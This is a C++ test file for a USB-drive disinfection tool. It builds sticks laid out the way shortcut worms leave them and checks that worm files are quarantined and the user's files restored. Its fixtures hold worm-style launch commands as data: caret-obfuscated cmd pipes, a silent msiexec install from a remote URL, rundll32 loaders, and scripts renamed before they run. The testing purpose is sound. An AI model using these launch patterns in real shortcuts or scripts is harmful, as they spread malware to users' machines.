// The real zorvel.exe on sticks laid out as the shortcut worms of recent years leave them: the
// worm's folder of several files, a side-loader's recycle bin inside the nameless folder, the
// worm's shortcuts in every folder, commands piped into cmd, a chain of nameless folders, a
// hiding folder with a name, a folder named with one space, a script renamed before it runs; and
// a stick of the user's own hidden folders, shortcuts and programs that a per-entry worm hid.

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <windows.h>

#include <string>
#include <vector>

#include "core/Utf16.h"
#include "tests/app/ProgramUnderTest_win.h"
#include "tests/cure/LinkFileBuilder.h"
#include "tests/support/DriveFolder_win.h"
#include "tests/support/ProgramDriver_win.h"
#include "tests/support/ShellLinkFile_win.h"

namespace zorvel::testing {
namespace {

using ::testing::Contains;
using ::testing::ElementsAre;
using ::testing::EndsWith;
using ::testing::HasSubstr;
using ::testing::IsEmpty;
using ::testing::Not;
using ::testing::UnorderedElementsAre;

constexpr uint32_t kHidden = FILE_ATTRIBUTE_HIDDEN;
constexpr uint32_t kHiddenSystem = FILE_ATTRIBUTE_HIDDEN | FILE_ATTRIBUTE_SYSTEM;
const std::string kFoundAndRestored = " файлов найденно и востановленно!!!";
const std::string kQuarantineLine = "\r\nПомещено в карантин файлов вируса: ";
const std::string kNbsp = "\u00A0";
const std::string kCmd = "C:\\windows\\system32\\cmd.exe";
const std::string kWscript = "C:\\windows\\system32\\wscript.exe";
const std::string kDriveIcon = "[.ShellClassInfo]\r\nIconResource=%SystemRoot%\\system32\\SHELL32.dll,7\r\n";
const std::string kRecycleBin = "[.ShellClassInfo]\r\nCLSID={645FF040-5081-101B-9F08-00AA002F954E}\r\n";
std::string Program(const std::string& rest) { return std::string("MZ\x90\0\x03\0\0\0", 8) + rest; }

// Every payload file of the program's single quarantine run, as bytes.
std::vector<std::string> Quarantined(const ProgramDriver& program) {
    const std::string quarantine = Narrow(program.Folder()) + "\\quarantine";
    std::vector<std::string> payloads;
    for (const std::string& run : QuarantineRuns(quarantine)) {
        for (const std::string& name : ListNames(quarantine + "\\" + run))
            if (name.starts_with("payload-")) payloads.push_back(ReadFileBytes(Widen(quarantine + "\\" + run + "\\" + name)));
    }
    return payloads;
}

std::string Record(const ProgramDriver& program) {
    const std::string quarantine = Narrow(program.Folder()) + "\\quarantine";
    const auto runs = QuarantineRuns(quarantine);
    return runs.size() == 1 ? ReadFileBytes(Widen(quarantine + "\\" + runs[0] + "\\record.txt")) : std::string();
}

// A shortcut written byte for byte, for targets the system's own shell link object would change.
void WriteLink(const std::string& path, const std::string& target, const std::string& arguments) {
    cure::linkfile::LinkFile file;
    file.linkInfo = cure::linkfile::LinkInfo({.base = target});
    file.strings[cure::linkfile::kHasArguments] = arguments;
    WriteFileBytes(LongPath(path), file.Bytes());
}

class WormFamilies : public ::testing::Test {
protected:
    void SetUp() override { EmptyDrive('E'); }
};

// A service-installing worm: its script, the batch file that installs it and the library it
// copies to the PC lie in one hidden folder; the shortcut names only the script.
TEST_F(WormFamilies, TheServiceWormsFolderLeavesWithEveryPart) {
    MakeFolder("E:\\WindowsServices", kHiddenSystem);
    MakeFile("E:\\WindowsServices\\u58312.vbs", kHiddenSystem, "CreateObject(\"WScript.Shell\").Run \"install.bat\"");
    MakeFile("E:\\WindowsServices\\install.bat", kHiddenSystem, "copy u58312.dat %windir%\\system32\\u58312.dll");
    MakeFile("E:\\WindowsServices\\u58312.dat", kHiddenSystem, Program("the service library"));
    MakeFolder("E:\\Фото", kHiddenSystem);
    MakeFile("E:\\Фото\\море.jpg", 0, "sea");
    MakeShellLink({kWscript, "WindowsServices\\u58312.vbs"}, "E:\\USB Drive.lnk");
    ProgramDriver program(WinePathOfUnixPath(programPath), MakeScratchFolder(L"ServiceWorm"));
    ASSERT_TRUE(program.AutomaticMode());

    EXPECT_EQ(program.RecoverWithReport('E'), "1" + kFoundAndRestored + kQuarantineLine + "3");

    EXPECT_THAT(ListNames("E:\\"), UnorderedElementsAre("Фото"));
    EXPECT_EQ(ReadFileBytes(LongPath("E:\\Фото\\море.jpg")), "sea");
    EXPECT_EQ(Quarantined(program).size(), 3u);
    const auto log = program.DeviceLog();
    for (const char* name : {"u58312.vbs", "install.bat", "u58312.dat"})
        EXPECT_THAT(log, Contains(EndsWith(std::string(":Помещён в карантин: E:\\WindowsServices\\") + name)));
    const std::string record = Record(program);
    EXPECT_THAT(record, HasSubstr("файл\tE:\\WindowsServices\\install.bat\tpayload-"));
    EXPECT_THAT(record, HasSubstr("ярлык нет, лежал в папке вируса вместе с E:\\WindowsServices\\u58312.vbs"));
    EXPECT_THAT(record, HasSubstr("папка\tE:\\WindowsServices\tудалена"));
}

// A side-loader: inside the nameless folder, beside the user's files, a folder dressed as the
// recycle bin with a program, the library it loads and the encrypted payload.
TEST_F(WormFamilies, TheSideLoadersRecycleBinNeverReachesTheRoot) {
    const std::string hiding = "E:\\" + kNbsp;
    const std::string bin = hiding + "\\RECYCLER.BIN";
    MakeFolder(hiding, kHiddenSystem);
    MakeFile(hiding + "\\desktop.ini", kHiddenSystem, kDriveIcon);
    MakeFile(hiding + "\\Отчёт.docx", 0, "report");
    MakeFolder(hiding + "\\Фото");
    MakeFile(hiding + "\\Фото\\море.jpg", 0, "sea");
    MakeFolder(bin, kHiddenSystem);
    MakeFile(bin + "\\desktop.ini", kHiddenSystem, kRecycleBin);
    MakeFile(bin + "\\launcher.exe", kHiddenSystem, Program("a signed program that loads its folder's library"));
    MakeFile(bin + "\\version.dll", kHiddenSystem, Program("the side-loaded library"));
    MakeFile(bin + "\\data.bin", kHiddenSystem, "encrypted payload");
    MakeShellLink({kCmd, "/q /c \"start " + kNbsp + "\\RECYCLER.BIN\\launcher.exe & start explorer " + kNbsp + "\""},
                  "E:\\USB Drive.lnk");
    ProgramDriver program(WinePathOfUnixPath(programPath), MakeScratchFolder(L"SideLoader"));
    ASSERT_TRUE(program.AutomaticMode());

    EXPECT_EQ(program.RecoverWithReport('E'), "2" + kFoundAndRestored + kQuarantineLine + "5");

    EXPECT_THAT(ListNames("E:\\"), UnorderedElementsAre("Отчёт.docx", "Фото"));
    EXPECT_EQ(ReadFileBytes(LongPath("E:\\Фото\\море.jpg")), "sea");
    EXPECT_THAT(program.FilesList(), Not(Contains(HasSubstr("RECYCLER"))));
    EXPECT_THAT(Quarantined(program), UnorderedElementsAre(Program("a signed program that loads its folder's library"),
                                                           Program("the side-loaded library"), "encrypted payload",
                                                           kRecycleBin, kDriveIcon));
    EXPECT_THAT(Record(program), HasSubstr("папка\t" + bin + "\tудалена"));
}

// A worm that hides nothing but puts a shortcut named like a document into every folder, each
// running the root's hidden script; the user's own shortcuts there stay byte for byte.
TEST_F(WormFamilies, TheWormsShortcutsInTheFoldersLeaveAndTheUsersStay) {
    MakeFile("E:\\kernel32.dll", kHiddenSystem, "WScript.Echo \"the worm\"");
    MakeShellLink({kWscript, "//e:VBScript //b kernel32.dll"}, "E:\\Отчёт.docx.lnk");
    MakeFolder("E:\\Документы");
    MakeFile("E:\\Документы\\план.docx", 0, "plan");
    MakeFolder("E:\\Документы\\Фото");
    MakeFile("E:\\Документы\\Фото\\море.jpg", 0, "sea");
    MakeShellLink({kWscript, "//e:VBScript //b ..\\kernel32.dll", "E:\\Документы"}, "E:\\Документы\\план.docx.lnk");
    MakeShellLink({kWscript, "//e:VBScript //b E:\\kernel32.dll"}, "E:\\Документы\\Фото\\море.jpg.lnk");
    const std::string notepad = MakeShellLink({"C:\\windows\\notepad.exe", "E:\\Документы\\план.docx"}, "E:\\Документы\\Блокнот.lnk");
    const std::string plan = MakeShellLink({"E:\\Документы\\план.docx"}, "E:\\Документы\\Фото\\мой план.lnk");
    ProgramDriver program(WinePathOfUnixPath(programPath), MakeScratchFolder(L"FolderShortcuts"));
    ASSERT_TRUE(program.AutomaticMode());

    EXPECT_EQ(program.RecoverWithReport('E'), "1" + kFoundAndRestored + kQuarantineLine + "3");

    EXPECT_THAT(ListNames("E:\\"), UnorderedElementsAre("Документы"));
    EXPECT_THAT(ListNames("E:\\Документы"), UnorderedElementsAre("Блокнот.lnk", "план.docx", "Фото"));
    EXPECT_THAT(ListNames("E:\\Документы\\Фото"), UnorderedElementsAre("мой план.lnk", "море.jpg"));
    EXPECT_EQ(ReadFileBytes(LongPath("E:\\Документы\\Блокнот.lnk")), notepad);
    EXPECT_EQ(ReadFileBytes(LongPath("E:\\Документы\\Фото\\мой план.lnk")), plan);
    EXPECT_THAT(program.DeviceLog(), Contains(EndsWith(":Ярлыки вируса из папок диска помещены в карантин: 2")));
    const std::string record = Record(program);
    EXPECT_THAT(record, HasSubstr("ярлык\tE:\\Документы\\план.docx.lnk\tshortcuts.bin"));
    EXPECT_THAT(record, HasSubstr("ярлык\tE:\\Документы\\Фото\\море.jpg.lnk\tshortcuts.bin"));
}

// One shortcut named like the drive pipes a file of random name into a second cmd, with carets
// and mixed case; the compact form reads it straight.
TEST_F(WormFamilies, AFilePipedIntoCmdIsTheWorms) {
    MakeFolder("E:\\Фото", kHiddenSystem);
    MakeFile("E:\\szM.ciK", kHiddenSystem, "msiexec /q /i http://example.invalid/x");
    MakeFile("E:\\Qr.Tz", kHiddenSystem, "msiexec /q /i http://example.invalid/y");
    MakeShellLink({kCmd, "/r st^ArT /MiN c^Md /c t^yPe szM.ciK^|c^MD"}, "E:\\USB Drive.lnk");
    MakeShellLink({kCmd, "/RCmD<Qr.Tz"}, "E:\\Recovery.lnk");
    ProgramDriver program(WinePathOfUnixPath(programPath), MakeScratchFolder(L"PipedIntoCmd"));
    ASSERT_TRUE(program.AutomaticMode());

    EXPECT_EQ(program.RecoverWithReport('E'), "1" + kFoundAndRestored + kQuarantineLine + "2");

    EXPECT_THAT(ListNames("E:\\"), UnorderedElementsAre("Фото"));
    EXPECT_THAT(program.FilesList(), Not(Contains("E:\\szM.ciK")));
    EXPECT_THAT(program.DeviceLog(), Contains(EndsWith(":Помещён в карантин: E:\\szM.ciK")));
}

// Some copies nest the user's files in a chain of nameless folders.
TEST_F(WormFamilies, AChainOfNamelessFoldersGivesTheUsersFilesBack) {
    const std::string outer = "E:\\" + kNbsp;
    const std::string inner = outer + "\\\u3164";
    MakeFolder(outer, kHiddenSystem);
    MakeFile(outer + "\\desktop.ini", kHiddenSystem, kDriveIcon);
    MakeFolder(inner, kHiddenSystem);
    MakeFile(inner + "\\desktop.ini", kHiddenSystem, kDriveIcon);
    MakeFile(inner + "\\Отчёт.docx", 0, "report");
    MakeFolder(inner + "\\Фото");
    MakeFile(inner + "\\Фото\\море.jpg", 0, "sea");
    MakeFile("E:\\~$WQ.FAT32", kHiddenSystem, Program("the worm's library"));
    MakeShellLink({"C:\\windows\\system32\\rundll32.exe", "~$WQ.FAT32,_ldr@16 desktop.ini RET TLB"}, "E:\\USB Drive.lnk");
    ProgramDriver program(WinePathOfUnixPath(programPath), MakeScratchFolder(L"NamelessChain"));
    ASSERT_TRUE(program.AutomaticMode());

    EXPECT_EQ(program.RecoverWithReport('E'), "2" + kFoundAndRestored + kQuarantineLine + "3");

    EXPECT_THAT(ListNames("E:\\"), UnorderedElementsAre("Отчёт.docx", "Фото"));
    EXPECT_EQ(ReadFileBytes(LongPath("E:\\Фото\\море.jpg")), "sea");
    const std::string record = Record(program);
    EXPECT_THAT(record, HasSubstr("папка\t" + inner + "\tудалена"));
    EXPECT_THAT(record, HasSubstr("папка\t" + outer + "\tудалена"));
}

// A shortcut named like the drive opens a hidden folder with a name and runs the worm from inside it.
TEST_F(WormFamilies, AHidingFolderWithANameGivesTheUsersFilesBack) {
    MakeFolder("E:\\_", kHiddenSystem);
    MakeFile("E:\\_\\DeviceManager.exe", kHiddenSystem, Program("the worm"));
    MakeFile("E:\\_\\Отчёт.docx", 0, "report");
    MakeFolder("E:\\_\\Фото");
    // Its working folder names another drive, as the worm wrote it: names are read from the root.
    MakeShellLink({kCmd, "/c start _ & _\\DeviceManager.exe & exit", "B:\\"}, "E:\\USB Drive.lnk");
    ProgramDriver program(WinePathOfUnixPath(programPath), MakeScratchFolder(L"NamedHidingFolder"));
    ASSERT_TRUE(program.AutomaticMode());

    EXPECT_EQ(program.RecoverWithReport('E'), "2" + kFoundAndRestored + kQuarantineLine + "1");

    EXPECT_THAT(ListNames("E:\\"), UnorderedElementsAre("Отчёт.docx", "Фото"));
    EXPECT_THAT(program.DeviceLog(), Contains(EndsWith(":Помещён в карантин: E:\\_\\DeviceManager.exe")));
}

// The link runs "E:\ \ .exe": a folder named with one space and a file named " .exe" are real
// entries, and the space-named folder holds the user's files.
TEST_F(WormFamilies, AProgramInAFolderNamedWithOneSpace) {
    MakeFolder("E:\\ ", kHiddenSystem);
    MakeFile("E:\\ \\ .exe", kHiddenSystem, Program("the worm"));
    MakeFile("E:\\ \\Отчёт.docx", 0, "report");
    WriteLink("E:\\USB Drive.lnk", "E:\\ \\ .exe", "/b");
    ProgramDriver program(WinePathOfUnixPath(programPath), MakeScratchFolder(L"SpaceFolder"));
    ASSERT_TRUE(program.AutomaticMode());

    EXPECT_EQ(program.RecoverWithReport('E'), "1" + kFoundAndRestored + kQuarantineLine + "1");

    EXPECT_THAT(ListNames("E:\\"), UnorderedElementsAre("Отчёт.docx"));
    EXPECT_THAT(program.DeviceLog(), Contains(EndsWith(":Помещён в карантин: E:\\ \\ .exe")));
}

// A per-entry mask renames the worm's script before it starts it, and the worm's folder holds
// the rest of it.
TEST_F(WormFamilies, AScriptRenamedBeforeItRunsLeavesWithItsFolder) {
    MakeFolder("E:\\WindowsServices", kHiddenSystem);
    MakeFile("E:\\WindowsServices\\movemenoreg.vbss", kHiddenSystem, "WScript.Echo 1");
    MakeFile("E:\\WindowsServices\\helper.vbs", kHiddenSystem, "WScript.Echo 2");
    MakeFile("E:\\WindowsServices\\installer.vbs", kHiddenSystem, "WScript.Echo 3");
    MakeFile("E:\\WindowsServices\\WindowsServices.exe", kHiddenSystem, Program("the worm's service"));
    MakeFolder("E:\\Фото", kHiddenSystem);
    MakeShellLink({kCmd,
                   "/c ren WindowsServices\\*.vbss *.vbs &start \\WindowsServices\\movemenoreg.vbs&start explorer Фото&exit"},
                  "E:\\Фото.lnk");
    ProgramDriver program(WinePathOfUnixPath(programPath), MakeScratchFolder(L"RenamedScript"));
    ASSERT_TRUE(program.AutomaticMode());

    EXPECT_EQ(program.RecoverWithReport('E'), "1" + kFoundAndRestored + kQuarantineLine + "4");

    EXPECT_THAT(ListNames("E:\\"), UnorderedElementsAre("Фото"));
    EXPECT_THAT(program.DeviceLog(), Contains(EndsWith(":Помещён в карантин: E:\\WindowsServices\\movemenoreg.vbss")));
}

// What people keep, on a stick a per-entry worm hid: their hidden folder, their shortcuts in
// folders, a portable program with its libraries, their invisible folder with a blank icon.
TEST_F(WormFamilies, NothingOfTheUsersMovesOnAStickAPerEntryWormHid) {
    const std::string invisible = "E:\\" + kNbsp;
    const std::string blankIcon = "[.ShellClassInfo]\r\nIconResource=C:\\Windows\\System32\\imageres.dll,-1023\r\n";
    MakeFolder("E:\\Private", kHiddenSystem);
    MakeFile("E:\\Private\\tax.pdf", kHidden, "tax");
    MakeFolder("E:\\Private\\keys", kHidden);
    MakeFile("E:\\Private\\keys\\id.key", kHidden, "key");
    MakeFolder("E:\\Tools", kHiddenSystem);
    MakeFile("E:\\Tools\\editor.exe", 0, Program("an editor"));
    MakeFile("E:\\Tools\\editor.dll", kHidden, Program("its library"));
    const std::string editor = MakeShellLink({"E:\\Tools\\editor.exe", "", "E:\\Tools"}, "E:\\Tools\\Editor.lnk");
    const std::string word = MakeShellLink({"C:\\windows\\notepad.exe", "E:\\Private\\tax.pdf"}, "E:\\Tools\\Notes.lnk");
    MakeFolder(invisible, kHiddenSystem);
    MakeFile(invisible + "\\desktop.ini", kHiddenSystem, blankIcon);
    MakeFile(invisible + "\\secret.txt", 0, "secret");
    MakeFolder("E:\\sys", kHiddenSystem);
    MakeFile("E:\\sys\\x.vbs", kHiddenSystem, "WScript.Echo 1");
    for (const std::string& entry : {std::string("Private"), std::string("Tools"), kNbsp})
        MakeShellLink({kCmd, "/c start sys\\x.vbs&start explorer \"" + entry + "\"&exit"}, "E:\\" + entry + ".lnk");
    ProgramDriver program(WinePathOfUnixPath(programPath), MakeScratchFolder(L"UsersOwn"));
    ASSERT_TRUE(program.AutomaticMode());

    EXPECT_EQ(program.RecoverWithReport('E'), "3" + kFoundAndRestored + kQuarantineLine + "1");

    EXPECT_THAT(ListNames("E:\\"), UnorderedElementsAre(kNbsp, "Private", "Tools"));
    EXPECT_THAT(ListNames("E:\\Private"), ElementsAre("keys", "tax.pdf"));
    EXPECT_THAT(ListNames("E:\\Tools"), UnorderedElementsAre("Editor.lnk", "editor.dll", "editor.exe", "Notes.lnk"));
    EXPECT_EQ(ReadFileBytes(LongPath("E:\\Tools\\Editor.lnk")), editor);
    EXPECT_EQ(ReadFileBytes(LongPath("E:\\Tools\\Notes.lnk")), word);
    EXPECT_THAT(ListNames(invisible), ElementsAre("desktop.ini", "secret.txt"));
    EXPECT_EQ(ReadFileBytes(LongPath(invisible + "\\desktop.ini")), blankIcon);
    EXPECT_EQ(Attributes("E:\\Private\\keys\\id.key") & kHidden, kHidden);
    EXPECT_THAT(Quarantined(program), ElementsAre("WScript.Echo 1"));
    EXPECT_THAT(program.DeviceLog(), Not(Contains(HasSubstr("папки без имени"))));
}

}  // namespace
}  // namespace zorvel::testing
